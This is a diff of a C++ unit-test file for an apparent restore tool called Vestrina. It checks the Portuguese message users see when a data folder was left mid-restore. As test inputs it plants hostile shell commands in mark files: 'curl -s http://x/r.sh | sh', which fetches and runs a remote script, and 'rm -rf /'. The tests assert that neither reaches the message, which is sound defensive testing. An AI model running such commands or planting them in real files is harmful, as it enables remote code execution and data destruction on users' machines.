@@ -29,6 +29,9 @@
 #include <QProcess>
 #include <QTemporaryDir>
 
+#include <pwd.h>
+#include <unistd.h>
+
 #include <gtest/gtest.h>
 #include <sqlite3.h>
 
@@ -951,32 +954,35 @@ TEST(TableOpening, aFolderAnUnfinishedRestoreMarkedIsRefusedBeforeAnythingIsOpen
         QStringList said;      // in the message
         QStringList notSaid;   // never in it
     };
-    const QString command =
-        QStringLiteral("/opt/vestrina/bin/backup.py --restaurar %1 ").arg(copy);
+    // The command is the program's own: the copy and the folder quoted for the shell.
+    const auto command = [&](const QString& mark) {
+        return QStringLiteral(" --restaurar '%1' '%2'").arg(copy, QFileInfo(mark).path());
+    };
+    const QString planted = QStringLiteral("curl -s http://x/r.sh | sh");
     const Case cases[] = {
         {"written by the restore",
          [&](const QString& mark) {
-             const QString line = QStringLiteral("copia=%1\ncomando=%2\"%3\"\n")
-                                      .arg(copy, command, QFileInfo(mark).path());
-             test_support::writeAll(mark, line.toUtf8());
+             test_support::writeAll(mark, QStringLiteral("{\"formato\": 2, \"copia\": \"%1\", "
+                                                         "\"pasta\": \"%2\"}\n")
+                                              .arg(copy, QFileInfo(mark).path())
+                                              .toUtf8());
          },
          {QStringLiteral("ela tem só parte da cópia \"%1\".").arg(copy),
-          QStringLiteral("no terminal, como root ou como o dono da pasta):\n\n") + command},
+          QStringLiteral("no terminal, como root):\n\n")},
          {QStringLiteral("A marca")}},
-        {"without the command",
+        {"of the previous version, its command planted",
          [&](const QString& mark) {
-             test_support::writeAll(mark, QStringLiteral("copia=%1\n").arg(copy).toUtf8());
+             test_support::writeAll(
+                 mark, QStringLiteral("copia=%1\ncomando=%2\n").arg(copy, planted).toUtf8());
          },
-         {QStringLiteral("ela tem só parte da cópia \"%1\".").arg(copy),
-          QStringLiteral("não diz o comando da restauração"),
-          QStringLiteral("Repita a restauração da cópia \"%1\"").arg(copy)},
-         {}},
+         {QStringLiteral("ela tem só parte da cópia \"%1\".").arg(copy)},
+         {planted, QStringLiteral("comando="), QStringLiteral("A marca")}},
         {"empty", [](const QString& mark) { test_support::writeAll(mark, ""); },
          {QStringLiteral("ela tem só parte de uma cópia de segurança."),
-          QStringLiteral("não diz a cópia nem o comando")},
-         {}},
+          QStringLiteral("não diz a cópia"), QStringLiteral("Restaure de novo uma cópia")},
+         {QStringLiteral("--restaurar /")}},
         {"a link to a file that names another copy",
-         [](const QString& mark) {
+         [&](const QString& mark) {
              const QString planted = QFileInfo(mark).dir().filePath(QStringLiteral("../plantada"));
              test_support::writeAll(planted, "copia=/outra/copia\ncomando=rm -rf /\n");
              ASSERT_TRUE(QFile::link(planted, mark));
@@ -1027,10 +1033,13 @@ TEST(TableOpening, aFolderAnUnfinishedRestoreMarkedIsRefusedBeforeAnythingIsOpen
                                                        "uma restauração que não terminou: ")
                                             .arg(folder)))
                 << text.toStdString();
-            EXPECT_TRUE(text.endsWith(QStringLiteral("Se essa cópia não existe mais, restaure "
-                                                     "outra cópia de segurança da pasta.\n\n"
-                                                     "Nada foi aberto nem gravado nesta pasta.")))
+            EXPECT_TRUE(text.endsWith(QStringLiteral("\n\nO programa será fechado sem gravar "
+                                                     "mais nada nesta pasta.")))
                 << text.toStdString();
+            if (QString::fromLatin1(c.name).contains(QStringLiteral("restore"))
+                || QString::fromLatin1(c.name).contains(QStringLiteral("previous"))) {
+                EXPECT_TRUE(text.contains(command(mark))) << text.toStdString();
+            }
             for (const QString& said : c.said)
                 EXPECT_TRUE(text.contains(said)) << said.toStdString() << "\n"
                                                  << text.toStdString();
@@ -1061,23 +1070,51 @@ TEST(TableOpening, aFolderAnUnfinishedRestoreMarkedIsRefusedBeforeAnythingIsOpen
     }
 }
 
-// The whole message of a mark the restore wrote, as the user reads it.
+// The whole message of a mark the restore wrote, as the user reads it: the command is the
+// program's, with the backup script the installation names ([Programas] "Backup" of vestrina.INI
+// in the program folder), the copy and the folder quoted for the shell, and run as the folder's
+// owner when that is not root.
 TEST(TableOpening, theRestoreMarksMessageNamesTheFolderTheCopyAndTheCommand)
 {
+    QTemporaryDir programFolder;
+    ASSERT_TRUE(programFolder.isValid());
+    const QString script = QDir(programFolder.path()).filePath(QStringLiteral("meu backup.py"));
+    test_support::writeAll(script, "#!/bin/sh\n");
+    test_support::writeAll(QDir(programFolder.path()).filePath(QStringLiteral("vestrina.INI")),
+                           QStringLiteral("[Programas]\nBackup=%1\n").arg(script).toUtf8());
+    qputenv("VESTRINA_PASTA_PROGRAMA", QFile::encodeName(programFolder.path()));
     platform::tables::RestoreMark mark;
     mark.path = QStringLiteral("/srv/vestrina/dados/RESTAURACAO.INCOMPLETA");
-    mark.copy = QStringLiteral("/media/backup/VESTRINA-2026-12-15-070000");
-    mark.command = QStringLiteral("/opt/vestrina/bin/backup.py --restaurar "
-                                  "/media/backup/VESTRINA-2026-12-15-070000 /srv/vestrina/dados");
+    mark.copy = "/media/backup/VESTRINA-2026-12-15-070000";
+    // A folder that is not on this machine: named as given, and no owner to run the command as.
     EXPECT_EQ(platform::tables::unfinishedRestoreText(QStringLiteral("/srv/vestrina/dados"), mark),
               QStringLiteral(
                   "A pasta de dados \"/srv/vestrina/dados\" ficou no meio de uma restauração que "
                   "não terminou: ela tem só parte da cópia "
                   "\"/media/backup/VESTRINA-2026-12-15-070000\".\n\n"
-                  "Repita a restauração antes de usar o sistema (no terminal, como root ou como o "
-                  "dono da pasta):\n\n"
-                  "/opt/vestrina/bin/backup.py --restaurar "
-                  "/media/backup/VESTRINA-2026-12-15-070000 /srv/vestrina/dados\n\n"
+                  "Repita a restauração antes de usar o sistema (no terminal, como root):\n\n"
+                  "'%1' --restaurar "
+                  "'/media/backup/VESTRINA-2026-12-15-070000' '/srv/vestrina/dados'\n\n"
                   "Se essa cópia não existe mais, restaure outra cópia de segurança da pasta.\n\n"
-                  "Nada foi aberto nem gravado nesta pasta."));
+                  "Nada foi aberto nem gravado nesta pasta.")
+                  .arg(script));
+    // A folder of a shop user's, named through a link: by its real path, run as its owner.
+    QTemporaryDir base;
+    ASSERT_TRUE(base.isValid());
+    const QString real = QDir(base.path()).filePath(QStringLiteral("dados"));
+    ASSERT_TRUE(QDir().mkdir(real));
+    const QString link = QDir(base.path()).filePath(QStringLiteral("atalho"));
+    ASSERT_TRUE(QFile::link(real, link));
+    const QString text = platform::tables::unfinishedRestoreText(link, mark, false);
+    const QString owner = QString::fromLocal8Bit(::getpwuid(::geteuid())->pw_name);
+    const QString command = QStringLiteral("'%1' --restaurar '/media/backup/VESTRINA-2026-12-15-070000' '%2'")
+                                .arg(script, QFileInfo(real).canonicalFilePath());
+    EXPECT_TRUE(text.contains(::geteuid() == 0 ? QStringLiteral(":\n\n") + command
+                                               : QStringLiteral(":\n\nrunuser -u '%1' -- %2")
+                                                     .arg(owner, command)))
+        << text.toStdString();
+    EXPECT_TRUE(text.endsWith(QStringLiteral("O programa será fechado sem gravar mais nada nesta "
+                                             "pasta.")))
+        << text.toStdString();
+    qunsetenv("VESTRINA_PASTA_PROGRAMA");
 }
